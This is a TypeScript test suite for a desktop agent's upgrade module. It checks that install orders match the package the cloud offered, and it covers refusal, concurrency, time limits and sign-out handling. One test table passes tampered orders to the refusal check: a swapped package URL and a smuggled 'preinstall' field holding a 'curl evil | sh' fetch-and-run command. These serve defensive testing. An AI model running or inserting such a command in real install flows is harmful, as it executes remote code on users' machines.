/*
 * Drives createUpgrade through its three calls and checks what each page is answered, what goes
 * out to the cloud and the support service, and what is logged and counted. Both services are
 * replaced by held replies: a request waits until the case resolves it or its signal aborts, so a
 * case can act while a step is under way. Time comes from a manual clock, which lets the limits
 * run out without waiting. Each case builds its own setup, and most start from a finished check,
 * because an install order is accepted only after one has offered a package.
 */
import { describe, expect, it } from 'vitest';
import type { HttpRequest, HttpResult } from '../../desktop/port.js';
import { encryptPackage } from '../../devstack/cloud/service.js';
import { createCaptureLog } from '../../test/support/capture-log.js';
import { createControllerState } from '../state.js';
import { upgradeRequestOf, type PackageRecord, type UpgradeRequest } from './package-record.js';
import type { SupportReply } from './support-client.js';
import { createManualClock, settle } from './test-support/manual-clock.js';
import { createUpgrade, UPGRADE_CHECK_TIME_LIMIT_MS, UPGRADE_INSTALL_TIME_LIMIT_MS, type UpgradeAsker } from './upgrade.js';
import { UPGRADE_INITIATED_TEXT, UPGRADE_REQUEST_REFUSED_TEXT, UP_TO_DATE_TEXT } from './upgrade-messages.js';

/**
 * Used both to encrypt the cloud's reply and as the cipherKey of the upgrade, so the two must stay
 * the same or no check would yield a package.
 */
const KEY = '0123456789abcdef0123456789ABCDEF';
/**
 * The user name and password are distinctive strings, so a search of the log entries for them can
 * show whether either one leaked.
 */
const RECORD: PackageRecord = {
  version: '9.1.0',
  package_name: 'halvoagent-9.1.0.deb',
  check_sum: 'ab12',
  os: 'Linux',
  enterprise: 'demo',
  url: 'https://packages.example/9.1.0',
  user_name: 'pkg-user-7f3a',
  password: 'pkg-pass-Zq81x',
};
/**
 * Built by the same function the upgrade applies to the decrypted record, so a copy of it counts
 * as the order for the offered package.
 */
const ORDER = upgradeRequestOf(RECORD);

/**
 * 'info' stands for the check's push and 'response' for the install's; keeping both in one list
 * also shows their order across the two.
 */
type Answer = [push: 'info' | 'response', value: PackageRecord | string];

/** A page's answers, in order. */
function asker(pageId = 'page-1'): UpgradeAsker & { answers: Answer[] } {
  // The page id is what the upgrade joins askers by: two askers with the same id would share one
  // answer, so cases with several pages give each its own.
  const answers: Answer[] = [];
  return { pageId, answers, answerCheck: (value) => void answers.push(['info', value]), answerInstall: (text) => void answers.push(['response', text]) };
}

/** A reply the test hands out when it likes; an aborted signal ends it as the HTTP client would. */
interface Held<T> {
  /**
   * Counts the requests ever made, including those already answered or aborted.
   */
  calls: number;
  resolve(value: T): void;
}

function hold<T>(aborted: T): { held: Held<T>; run: (signal?: AbortSignal) => Promise<T> } {
  // Requests still waiting, oldest first. An answered or aborted one leaves the list, so each
  // resolve goes to a request that is still open.
  const pending: ((value: T) => void)[] = [];
  const held: Held<T> = {
    calls: 0,
    // With nothing waiting this does nothing, and the value is not kept for later. A case must
    // therefore start its step first and resolve afterwards.
    resolve: (value) => pending.shift()?.(value),
  };
  return {
    held,
    run: (signal) =>
      new Promise<T>((resolve) => {
        // A promise's executor runs at once, so the count and the queue are up to date as soon as
        // run returns.
        held.calls += 1;
        pending.push(resolve);
        signal?.addEventListener(
          'abort',
          () => {
            // Taken out of the queue so that the next resolve reaches the next request. Otherwise,
            // after a timed-out check, the reply meant for the second check would go to the dead
            // first one and the second would hang.
            pending.splice(pending.indexOf(resolve), 1);
            resolve(aborted);
          },
          { once: true },
        );
      }),
  };
}

/**
 * The cloud wraps the encrypted record in a data field. Passing another record, such as one with
 * version 9.2.0, makes the check offer that package instead.
 */
const packageReply = (record: PackageRecord = RECORD): HttpResult => ({
  ok: true,
  response: { status: 200, headers: {}, body: JSON.stringify({ data: encryptPackage(record as Record<string, unknown>, KEY) }) },
});
/**
 * A 404 with this message is an ordinary answer, not a failure: the check turns it into
 * UP_TO_DATE_TEXT.
 */
const upToDate: HttpResult = { ok: true, response: { status: 404, headers: {}, body: '{"message":"No latest version found"}' } };
/**
 * The body has to be valid JSON, because the install parses it before it looks at the status.
 */
const supportOk: SupportReply = { kind: 'reply', status: 200, body: '{"status":"download started"}' };
/**
 * With aborted false this becomes ER110040; the same reply with aborted true would become
 * ER110041.
 */
const supportDown: SupportReply = { kind: 'unreachable', error: 'net::ERR_CONNECTION_REFUSED', aborted: false };

function setup() {
  const state = createControllerState();
  // Signed in from the start, since both steps turn a request away otherwise. Cases that need
  // another state change this object afterwards, and the upgrade reads it afresh at each call.
  Object.assign(state, { isUserLoggedIn: true, clientId: 'dev-1', orgcode: 'acme', provider_code: 'prv', ovAuthToken: 'tok' });
  const log = createCaptureLog();
  const clock = createManualClock();
  // An aborted request resolves with this value rather than rejecting, and aborted: true is what
  // makes a timed-out check end as ER110036.
  const cloud = hold<HttpResult>({ ok: false, error: 'net::ERR_ABORTED', netError: 'net::ERR_ABORTED', aborted: true });
  const support = hold<SupportReply>({ kind: 'unreachable', error: 'net::ERR_ABORTED', aborted: true });
  const sent: HttpRequest[] = [];
  const orders: UpgradeRequest[] = [];
  const diagnose: [string, string][] = [];
  const upgrade = createUpgrade({
    state,
    log,
    clock,
    http: {
      request: (request) => {
        sent.push(request);
        return cloud.run(request.signal);
      },
    },
    cipherKey: KEY,
    osType: 'Linux',
    appVersion: '4.5.6',
    baseUrl: () => 'https://demo.halvo.example',
    recordDiagnoseError: (kind, text) => void diagnose.push([kind, text]),
    downloadInstaller: (order, signal) => {
      orders.push(order);
      return support.run(signal);
    },
  });

  /** A finished check that offered the package. */
  const checked = async (page = asker()): Promise<typeof page> => {
    // Not awaited yet: the check cannot finish until the reply on the next line is handed out, so
    // awaiting here would hang.
    const running = upgrade.checkUpgrade(page);
    cloud.held.resolve(packageReply());
    await running;
    return page;
  };
  return { state, log, clock, cloud: cloud.held, support: support.held, sent, orders, diagnose, upgrade, checked };
}

describe('the upgrade steps from the window', () => {
  it('passes on the order of the package just checked, once, as the Controller decrypted it', async () => {
    const t = setup();
    const page = await t.checked();
    expect(page.answers).toEqual([['info', RECORD]]);

    // A separate object with equal fields, as a page would send it. The order passed on must equal
    // it but not be this object, which shows that the Controller sent its own copy.
    const windowCopy = { ...ORDER };
    const installing = t.upgrade.upgradeHalvoApp(page, windowCopy);
    t.support.resolve(supportOk);
    await installing;
    expect(t.orders).toEqual([ORDER]);
    expect(t.orders[0]).not.toBe(windowCopy);
    expect(page.answers.at(-1)).toEqual(['response', UPGRADE_INITIATED_TEXT]);
  });

  it('lets the window retry a failed install with the same order', async () => {
    const t = setup();
    const page = await t.checked();
    // The first round fails with ER110040 and the second succeeds. A failed install keeps the
    // offered package and frees the running step, so no new check is needed in between.
    for (const reply of [supportDown, supportOk]) {
      const installing = t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      t.support.resolve(reply);
      await installing;
    }
    expect(t.orders).toHaveLength(2);
    expect(page.answers).toEqual([
      ['info', RECORD],
      ['response', expect.stringMatching(/^Unable to upgrade: ER110040\. /)],
      ['response', UPGRADE_INITIATED_TEXT],
    ]);
  });

  describe('refuses, telling the support service nothing', () => {
    // The last column lists what the refusal should log. It holds field names or a short note, not
    // the values sent, so a strange address or command stays out of the log.
    it.each([
      ['another package address', { ...ORDER, url: 'https://evil.example/root-kit.deb' }, ['url']],
      ['another checksum', { ...ORDER, checksum: '00' }, ['checksum']],
      ['a field too many', { ...ORDER, preinstall: 'curl evil | sh' }, ['(extra field "preinstall")']],
      ['a field left out', { ...ORDER, password: undefined }, ['password']],
      ['a number for a text', { ...ORDER, version: 9 }, ['version']],
      ['no record at all', 'install please', ['(not a record)']],
    ])('an order with %s', async (_name, order, fields) => {
      const t = setup();
      const page = await t.checked();
      await t.upgrade.upgradeHalvoApp(page, order);

      expect(t.orders).toEqual([]);
      expect(page.answers.at(-1)).toEqual(['response', UPGRADE_REQUEST_REFUSED_TEXT]);
      const warning = t.log.find('Refused an upgrade request from the app window');
      expect(warning).toEqual([
        { level: 'warn', event: true, area: 'Upgrade', message: 'Refused an upgrade request from the app window', detail: { reason: 'the request differs from the package offered by Orvane', fields } },
      ]);
      // Covers every entry of the case, from the check as well as the refusal: neither the
      // record's account nor the altered values may appear.
      expect(JSON.stringify(t.log.entries)).not.toMatch(/pkg-user|pkg-pass|evil/);
    });

    // Each row sends an order that would match the offered package, so the refusal can come only
    // from the state its function sets up and not from the comparison.
    it.each([
      ['before any check', async () => {}, 'no package was offered by a check in this session'],
      [
        'after a check that found the app up to date',
        async (t: ReturnType<typeof setup>) => {
          await t.checked();
          // The first check offered a package. Starting another forgets it at once, and the
          // up-to-date reply puts nothing in its place.
          const again = t.upgrade.checkUpgrade(asker());
          t.cloud.resolve(upToDate);
          await again;
        },
        'no package was offered by a check in this session',
      ],
      [
        'after a sign-out',
        async (t: ReturnType<typeof setup>) => {
          await t.checked();
          t.upgrade.resetUpgrade();
        },
        'no package was offered by a check in this session',
      ],
      [
        'while a new check runs',
        async (t: ReturnType<typeof setup>) => {
          await t.checked();
          // Left running on purpose, with no reply handed out. The check drops the offered package
          // before its first wait, so the order that follows already finds none.
          void t.upgrade.checkUpgrade(asker());
        },
        'an upgrade check is under way',
      ],
      [
        'while the sign-out runs',
        async (t: ReturnType<typeof setup>) => {
          await t.checked();
          // The user still counts as logged in and the package is still offered; the stop flag
          // alone is enough to refuse.
          t.state.isStopInitiated = true;
        },
        'nobody is signed in',
      ],
    ])('the right order %s', async (_name, before, reason) => {
      const t = setup();
      await before(t);
      // A fresh page, so its list holds the refusal and nothing from the checks run before.
      const page = asker('page-2');
      await t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      expect(t.orders).toEqual([]);
      expect(page.answers).toEqual([['response', UPGRADE_REQUEST_REFUSED_TEXT]]);
      expect(t.log.find('Refused an upgrade request from the app window')[0]?.detail).toEqual({ reason });
    });

    // The window waits for the install's push after sending an order, and reads a text there without a code as an install under way.
    it('with a coded text on the install push', () => {
      expect(UPGRADE_REQUEST_REFUSED_TEXT).toMatch(/^Unable to upgrade: ER110042\. \n/);
    });
  });

  describe('one step at a time', () => {
    it('joins a check asked for while one runs: one request, one answer per page', async () => {
      const t = setup();
      const first = asker('page-1');
      const other = asker('page-2');
      const running = t.upgrade.checkUpgrade(first);
      // Joining returns without waiting for the running check, so this await ends before any reply
      // exists. The page is already among the askers and is not added twice.
      await t.upgrade.checkUpgrade(first);
      await t.upgrade.checkUpgrade(other);
      t.cloud.resolve(packageReply());
      await running;
      expect(t.sent).toHaveLength(1);
      expect(first.answers).toEqual([['info', RECORD]]);
      expect(other.answers).toEqual([['info', RECORD]]);
    });

    it('sends no second install order while one is under way; a check then gets the package being installed, and every asker the install answer', async () => {
      const t = setup();
      const page = await t.checked();
      const installing = t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      const menu = asker('page-2');
      // Same page and same order: it joins the running install and adds no second answer.
      await t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      await t.upgrade.checkUpgrade(menu);
      // Answered on the check's push, the one a checking window takes.
      expect(menu.answers).toEqual([['info', RECORD]]);
      // The second page joins the install too, so the single reply resolved next answers both
      // pages.
      await t.upgrade.upgradeHalvoApp(menu, { ...ORDER });
      t.support.resolve(supportOk);
      await installing;
      expect(t.support.calls).toBe(1);
      expect(t.sent).toHaveLength(1);
      expect(page.answers.filter(([push]) => push === 'response')).toEqual([['response', UPGRADE_INITIATED_TEXT]]);
      expect(menu.answers).toEqual([
        ['info', RECORD],
        ['response', UPGRADE_INITIATED_TEXT],
      ]);
    });

    it('once the support service took the order, answers that the upgrade is initiated and sends nothing more', async () => {
      const t = setup();
      const page = await t.checked();
      const installing = t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      t.support.resolve(supportOk);
      await installing;
      await t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      await t.upgrade.checkUpgrade(page);
      await t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      expect(t.orders).toHaveLength(1);
      expect(t.sent).toHaveLength(1);
      // The list has five entries. The last four leave out the first check's record and show the
      // install, the repeated order, the check answered from the held package, and the order sent
      // once more.
      expect(page.answers.slice(-4)).toEqual([
        ['response', UPGRADE_INITIATED_TEXT],
        ['response', UPGRADE_INITIATED_TEXT],
        ['info', RECORD],
        ['response', UPGRADE_INITIATED_TEXT],
      ]);
    });

    it('runs no check while nobody is signed in', async () => {
      const t = setup();
      // Unlike a refused order, a check without a signed-in user gets no answer at all, just a
      // warning in the log.
      t.state.isUserLoggedIn = false;
      const page = asker();
      await t.upgrade.checkUpgrade(page);
      expect(t.sent).toEqual([]);
      expect(page.answers).toEqual([]);
      expect(t.log.find('Upgrade check not run: nobody is signed in')).toHaveLength(1);
    });
  });

  describe('time limits', () => {
    it('answers a check that outlasts its limit as interrupted, and a new one can start', async () => {
      const t = setup();
      const page = asker();
      const running = t.upgrade.checkUpgrade(page);
      // One millisecond short of the limit, 59,999 of 60,000, nothing may have happened yet; the
      // next millisecond fires the timer, which aborts the request.
      await t.clock.advance(UPGRADE_CHECK_TIME_LIMIT_MS - 1);
      expect(page.answers).toEqual([]);
      await t.clock.advance(1);
      await running;
      expect(page.answers).toEqual([['info', expect.stringMatching(/^Unable to upgrade: ER110036\./)]]);
      expect(t.log.find('The upgrade check ran past its time limit; abandoning it')[0]?.detail).toEqual({ limitMs: UPGRADE_CHECK_TIME_LIMIT_MS });
      expect(t.diagnose).toEqual([['UPGRADE_CHECK_ERROR', 'SaaS - request aborted']]);

      const again = t.upgrade.checkUpgrade(page);
      // Reaches the second request, because the abort took the first one out of the queue.
      t.cloud.resolve(packageReply());
      await again;
      expect(t.sent).toHaveLength(2);
      expect(page.answers.at(-1)).toEqual(['info', RECORD]);
    });

    it('answers an install that outlasts its limit as interrupted', async () => {
      const t = setup();
      const page = await t.checked();
      const installing = t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      // The support service never replies here; the timer's abort is what ends the request and
      // lets the install be awaited.
      await t.clock.advance(UPGRADE_INSTALL_TIME_LIMIT_MS);
      await installing;
      expect(page.answers.at(-1)).toEqual(['response', expect.stringMatching(/^Unable to upgrade: ER110041\./)]);
      expect(t.diagnose).toEqual([['UPGRADE_HALVOAGENT_ERROR', 'HalvoSupport - Request aborted']]);
      // Takes in the earlier check's timer as well as the install's.
      expect(t.clock.pendingDelays()).toEqual([]);
    });

    it('leaves no timer behind a step that ended in time', async () => {
      const t = setup();
      await t.checked();
      expect(t.clock.pendingDelays()).toEqual([]);
    });
  });

  describe('the sign-out', () => {
    it('abandons a running check: no answer, no failure counted, its package never offered', async () => {
      const t = setup();
      const page = asker();
      const running = t.upgrade.checkUpgrade(page);
      // The reset raises the session number before it aborts, so when the request ends the check
      // sees that it is stale and stays silent instead of reporting ER110036.
      t.upgrade.resetUpgrade();
      await running;
      expect(page.answers).toEqual([]);
      expect(t.diagnose).toEqual([]);
      expect(t.log.messages('error')).toEqual([]);
      expect(t.clock.pendingDelays()).toEqual([]);

      // A reply of the old session that comes in late changes nothing.
      t.cloud.resolve(packageReply());
      await settle();
      // The state still says signed in, so what turns this order away is that no package is held.
      await t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      expect(t.orders).toEqual([]);
    });

    it('abandons a running install, and the next session starts afresh', async () => {
      const t = setup();
      const page = await t.checked();
      const installing = t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      // The order had already gone out, which is why 9.1.0 still appears among the orders below;
      // only its answer and its failure count are dropped.
      t.upgrade.resetUpgrade();
      await installing;
      expect(page.answers).toEqual([['info', RECORD]]);
      expect(t.diagnose).toEqual([]);

      const next = asker('page-3');
      const check = t.upgrade.checkUpgrade(next);
      t.cloud.resolve(packageReply({ ...RECORD, version: '9.2.0' }));
      await check;
      // The version has to follow the new record: the plain ORDER still says 9.1.0 and would be
      // refused as differing.
      const install = t.upgrade.upgradeHalvoApp(next, { ...ORDER, version: '9.2.0' });
      t.support.resolve(supportOk);
      await install;
      expect(t.orders.map((o) => o.version)).toEqual(['9.1.0', '9.2.0']);
      expect(next.answers.at(-1)).toEqual(['response', UPGRADE_INITIATED_TEXT]);
    });

    it('forgets an upgrade the support service had taken', async () => {
      const t = setup();
      const page = await t.checked();
      const installing = t.upgrade.upgradeHalvoApp(page, { ...ORDER });
      t.support.resolve(supportOk);
      await installing;
      t.upgrade.resetUpgrade();
      // If the reset had kept the package and the started mark, this check would be answered with
      // the old record and the cloud would not be asked.
      const check = t.upgrade.checkUpgrade(page);
      t.cloud.resolve(upToDate);
      await check;
      expect(page.answers.at(-1)).toEqual(['info', UP_TO_DATE_TEXT]);
    });
  });
});
